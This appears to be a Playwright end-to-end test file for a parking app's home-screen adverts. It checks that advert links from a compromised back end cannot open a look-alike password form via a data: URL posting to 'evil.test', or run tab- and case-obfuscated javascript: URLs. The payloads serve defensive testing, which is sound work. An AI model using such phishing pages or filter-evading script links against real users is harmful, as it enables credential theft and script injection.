import type { APIRequestContext, Page } from '@playwright/test';
import { startAsDriver } from './driver';
import { expect, test } from './fixtures';
import { shot } from './taps';

const MOBILE = '13800000001';
const BANNERS = '**/api/v6/advert/getBinnerAdvertisement';
const CLICK_REPORT = 'v6/advertRecord/insertRecord';
const HEADING = '夏日停车节';

/** A logged-in driver (user and token as the login-state store keeps them). */
async function logIn(page: Page, request: APIRequestContext): Promise<void> {
  await startAsDriver(page, request, { mobile: MOBILE, open: false });
}

/**
 * The home carousel gets one advert whose link is `linkUrl`, as a compromised advert back end would
 * send it; `pageType` 1 makes the link a car-life store's id.
 */
async function serveAdvert(
  page: Page,
  linkUrl: string,
  pageType: number | null = null,
  heading = HEADING,
): Promise<void> {
  await page.route(BANNERS, async (route) => {
    const origin = new URL(route.request().url()).origin;
    await route.fulfill({
      json: {
        code: 30,
        message: '成功',
        returnObject: [
          {
            adOrderId: 'AD9001',
            advertContentUrl: `${origin}/web/img/banner_1.png`,
            advertContentType: 1,
            fileSuffix: 'png',
            playTime: 3,
            version: '1',
            mainHeading: heading,
            subHeading: '限时优惠',
            linkUrl,
            pageType,
          },
        ],
      },
    });
  });
}

/** What the journey must never see: a dialog, a new window, or a page under the app's title bar. */
function watchForHarm(page: Page): { dialogs: string[]; popups: string[] } {
  const seen = { dialogs: [] as string[], popups: [] as string[] };
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.context().on('page', (opened) => seen.popups.push(opened.url()));
  return seen;
}

/** Taps the advert and waits until its click was reported and its dispatch (400 ms later) has run. */
async function tapAdvert(page: Page, heading = HEADING): Promise<void> {
  const carousel = page.getByRole('region', { name: '广告' });
  const advert = carousel.getByRole('button', { name: heading });
  await expect(advert).toBeVisible();
  const reported = page.waitForRequest((r) => r.url().includes(CLICK_REPORT));
  await advert.click();
  await reported;
  await page.waitForTimeout(1200);
}

async function expectNothingOpened(page: Page, seen: { dialogs: string[]; popups: string[] }): Promise<void> {
  await expect(page.getByTestId('home-page')).toBeVisible();
  await expect(page.locator('iframe')).toHaveCount(0);
  await expect(page.getByRole('button', { name: '返回上一页' })).toHaveCount(0);
  expect(page.frames().map((f) => f.url())).toEqual([page.url()]);
  expect(seen).toEqual({ dialogs: [], popups: [] });
}

test.beforeEach(async ({ request }) => {
  await request.post('/__sandbox/reset', { data: { scenario: 'default' } });
});

test('an advert linking to a data: page shows no page: no look-alike password form under the app', async ({
  page,
  request,
}) => {
  const fake =
    '<h1>账号异常</h1><p>请重新输入登录密码</p><form action="https://evil.test/collect">' +
    '<input type="password" name="pw" placeholder="登录密码"><button>确认</button></form>';
  await serveAdvert(page, `data:text/html;base64,${Buffer.from(fake).toString('base64')}`);
  await logIn(page, request);
  const seen = watchForHarm(page);
  await page.goto('/');

  await tapAdvert(page);

  await expectNothingOpened(page, seen);
  await expect(page.getByText('请重新输入登录密码')).toHaveCount(0);
  await expect(page.locator('input[type="password"]')).toHaveCount(0);
  await page.screenshot({ path: 'e2e/screenshots/links-data-advert.png' });
});

test('an advert linking to javascript: runs nothing and opens nothing', async ({ page, request }) => {
  // Case and a tab inside the scheme, as a filter that compares texts would miss them.
  await serveAdvert(page, '\tJava\tScript:window.__advertRan=true;document.title="pwned";alert("广告")');
  await logIn(page, request);
  const seen = watchForHarm(page);
  await page.goto('/');
  const title = await page.title();

  await tapAdvert(page);

  await expectNothingOpened(page, seen);
  expect(await page.evaluate(() => (window as unknown as { __advertRan?: boolean }).__advertRan)).toBeUndefined();
  expect(await page.title()).toBe(title);
  await page.screenshot({ path: 'e2e/screenshots/links-javascript-advert.png' });
});

test('an advert linking to a web address still opens it in the web page', async ({ page, request, baseURL }) => {
  await serveAdvert(page, `${baseURL}/api/web/qr_pay?code=R001`);
  await logIn(page, request);
  await page.goto('/');

  await tapAdvert(page);

  await expect(page.locator('iframe')).toHaveCount(1);
  await expect(page.frameLocator('iframe').getByText('小票缴费')).toBeVisible();
  await expect(page.getByRole('heading', { name: HEADING })).toBeVisible();
  await expect(page.getByRole('button', { name: '返回上一页' })).toBeVisible();
  await page.screenshot({ path: 'e2e/screenshots/links-web-advert.png' });
});

test('an advert headed like a payment opens an ordinary page: its pay button starts no payment', async ({
  page,
  request,
  baseURL,
}) => {
  await serveAdvert(page, `${baseURL}/api/web/qr_pay?code=R001`, null, '订单缴费');
  await logIn(page, request);
  await page.goto('/');

  await tapAdvert(page, '订单缴费');

  const frame = page.frameLocator('iframe');
  await expect(frame.getByText('小票缴费')).toBeVisible();
  // An ordinary page keeps its return button, and its "qrPay" is not taken.
  await expect(page.getByRole('button', { name: '返回上一页' })).toBeVisible();
  await frame.getByRole('button', { name: '立即支付' }).click();
  await page.waitForTimeout(800);
  await expect(page.getByText(/确认支付/)).toHaveCount(0);
  await expect(page.getByText('选择支付方式')).toHaveCount(0);
  await shot(page, 'links-payment-heading-advert');
});

test('the web page given a javascript: address loads nothing and says so under its title bar', async ({
  page,
  request,
}) => {
  // A store's activity link goes to the web page as the server sent it: the web page itself refuses it.
  await serveAdvert(page, 'ST001', 1);
  await page.route('**/api/v6/car/storeManagementInfoDatils*', async (route) => {
    const reply = (await (await route.fetch()).json()) as { returnObject: Record<string, unknown> };
    reply.returnObject.storeActivityInfoList = [
      { activityContent: '夏日洗车立减10元', jumpLink: ' javascript:window.__pageRan=true;alert(1)' },
    ];
    await route.fulfill({ json: reply });
  });
  await logIn(page, request);
  const seen = watchForHarm(page);
  await page.goto('/');
  await tapAdvert(page);
  const store = page.getByTestId('car-life-detail');
  await store.getByRole('button', { name: '夏日洗车立减10元' }).click();

  await expect(page.getByRole('status').filter({ hasText: '该链接无法打开' })).toBeVisible();
  await expect(page.getByRole('button', { name: '返回上一页' })).toBeVisible();
  await expect(page.locator('iframe')).toHaveCount(0);
  await expect(page.getByRole('progressbar', { name: '加载中' })).toHaveCount(0);
  expect(await page.evaluate(() => (window as unknown as { __pageRan?: boolean }).__pageRan)).toBeUndefined();
  expect(seen).toEqual({ dialogs: [], popups: [] });
  await shot(page, 'links-refused-web-page');
});
